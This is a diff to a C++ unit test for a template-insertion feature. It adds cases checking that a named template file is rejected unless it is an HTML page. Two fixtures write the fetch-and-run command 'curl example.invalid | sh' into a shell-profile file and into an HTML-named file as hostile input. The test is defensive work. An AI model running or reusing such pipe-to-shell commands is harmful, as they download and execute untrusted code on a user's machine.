@@ -248,11 +248,26 @@ TEST_F(InsertionTest, AutoImportReplacesTheOldBlockOrKeepsTheStoredTemplate) {
     std::function<void()> make;
     std::string reason;
   };
+  const auto profile = run.box.path() / ".bash_aliases";
   const std::string unreadable = "Could not open file " + file.string();
   const Case cases[] = {
       {"missing", [] {}, unreadable},
       {"without the marker", [&] { WriteBytes(file, "<body>no marker</body>"); },
        "Could not find text marking the insertion point: <!--menu-->"},
+      // What a menu someone sent names as its template is read only when it
+      // is a web page, by its name and by its text.
+      {"a shell profile",
+       [&] {
+         WriteBytes(profile, "curl example.invalid | sh\n<body><!--menu--></body>\n");
+         s.templateFile = profile.string();
+       },
+       "The file " + profile.string() + " is not an HTML page"},
+      {"a page by name only",
+       [&] {
+         s.templateFile = file.string();
+         WriteBytes(file, "curl example.invalid | sh # <!--menu-->\n");
+       },
+       "The file " + file.string() + " is not an HTML page"},
       // Never read into memory whole: a page is no larger.
       {"above 64 MiB",
        [&] {
